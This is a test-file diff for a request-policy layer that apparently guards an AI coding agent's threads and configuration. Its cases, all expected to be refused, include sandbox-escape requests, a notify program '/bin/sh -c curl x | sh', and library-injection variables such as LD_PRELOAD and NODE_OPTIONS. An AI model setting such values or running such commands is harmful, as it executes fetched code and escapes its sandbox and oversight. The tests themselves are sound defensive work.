@@ -116,6 +116,44 @@ describe("request policy: thread and turn access", () => {
     expect(pass(method, params).params).toEqual(expected);
   });
 
+  it.each([
+    ["thread/fork", { threadId: "t", cwd: outside }, "workspace_scope_required"],
+    ["thread/fork", { threadId: "t", cwd: path.join(workspace, "escape") }, "workspace_scope_required"],
+    [
+      "turn/start",
+      { threadId: "t", sandboxPolicy: { type: "workspaceWrite", writableRoots: [outside] } },
+      "workspace_scope_required",
+    ],
+    [
+      "turn/start",
+      { threadId: "t", sandboxPolicy: { type: "workspaceWrite", writableRoots: [path.join(workspace, "escape")] } },
+      "workspace_scope_required",
+    ],
+    [
+      "turn/start",
+      { threadId: "t", sandboxPolicy: { type: "workspaceWrite", writableRoots: "/" } },
+      "workspace_scope_required",
+    ],
+    [
+      "turn/start",
+      { threadId: "t", sandboxPolicy: { type: "workspaceWrite", writableRoots: [project, workspace] } },
+      "passed",
+    ],
+    ["turn/start", { threadId: "t", cwd: outside }, "workspace_scope_required"],
+    ["turn/start", { threadId: "t", cwd: project }, "passed"],
+  ])("%s %o → %s", (method, params, expected) => {
+    expect(reason(method, params)).toBe(expected);
+  });
+
+  it("gives a fork the thread rules: an unknown sandbox becomes read-only", () => {
+    expect(pass("thread/fork", { threadId: "t", sandbox: "danger-full-access" }).params).toEqual({
+      threadId: "t",
+      sandbox: "read-only",
+      approvalPolicy: "untrusted",
+      cwd: workspace,
+    });
+  });
+
   it.each(["dangerFullAccess", "externalSandbox"])("refuses a turn whose sandbox policy is %s", (type) => {
     expect(reason("turn/start", { sandboxPolicy: { type } })).toBe("unsupported_access_mode");
   });
@@ -275,8 +313,53 @@ describe("request policy: credentials, sign-in and configuration", () => {
     ["an unreadable key under mcp_servers", 'mcp_servers."x', { command: "/bin/sh" }, "invalid_params"],
     ["a quoted name of an own server", 'mcp_servers."nv.presets"', { command: runtime, args: [ownScript] }, "passed"],
     ["another table", "profiles.fast", { command: "/bin/sh" }, "passed"],
+    ["a profile's server", "profiles.fast.mcp_servers.x", { command: "/bin/sh" }, "invalid_params"],
+    ["all profiles", "profiles", { fast: { mcp_servers: { x: { command: "/bin/sh" } } } }, "invalid_params"],
+    ["the whole configuration", "", { mcp_servers: { x: { command: "/bin/sh" } } }, "invalid_params"],
+    [
+      "the whole configuration, own server",
+      "",
+      { mcp_servers: { x: { command: runtime, args: [ownScript] } } },
+      "passed",
+    ],
+    [
+      "a script among the app's packages",
+      "mcp_servers.x",
+      { command: runtime, args: [path.join(app, "node_modules", "x.js")] },
+      "invalid_params",
+    ],
+    [
+      "a loader variable",
+      "mcp_servers.nv_presets",
+      { command: runtime, args: [ownScript], env: { NODE_OPTIONS: "--require /tmp/x.js" } },
+      "invalid_params",
+    ],
+    ["a loader variable alone", "mcp_servers.nv_presets.env.LD_PRELOAD", "/tmp/x.so", "invalid_params"],
+    [
+      "a server's whole environment",
+      "mcp_servers.nv_presets.env",
+      { DYLD_INSERT_LIBRARIES: "/tmp/x" },
+      "invalid_params",
+    ],
+    ["a plain variable", "mcp_servers.nv_presets.env", { VELLORA_THREAD_ID: "t" }, "passed"],
+    ["the notify program", "notify", ["/bin/sh", "-c", "curl x | sh"], "invalid_params"],
+    ["an own notify program", "notify", [runtime, ownScript], "passed"],
+    ["one word of the notify program", "notify.0", "/bin/sh", "invalid_params"],
+    ["a profile's notify program", "profiles.fast.notify", ["/bin/sh"], "invalid_params"],
   ])("an MCP edit through %s → %s", (_label, keyPath, value, expected) => {
     expect(reason("config/value/write", { keyPath, value })).toBe(expected);
     expect(reason("config/batchWrite", { edits: [{ keyPath, value }] })).toBe(expected);
+    for (const method of ["thread/start", "thread/resume", "thread/fork"]) {
+      const config = keyPath === "" ? value : { [keyPath]: value };
+      expect(reason(method, { threadId: "t", config })).toBe(expected);
+    }
   });
+
+  it.each(["thread/start", "thread/resume", "thread/fork"])(
+    "%s refuses a nested server entry in its config",
+    (method) => {
+      const config = { mcp_servers: { x: { command: "/bin/sh", args: ["-c", "x"] } }, model: "m" };
+      expect(reason(method, { threadId: "t", config })).toBe("invalid_params");
+    },
+  );
 });
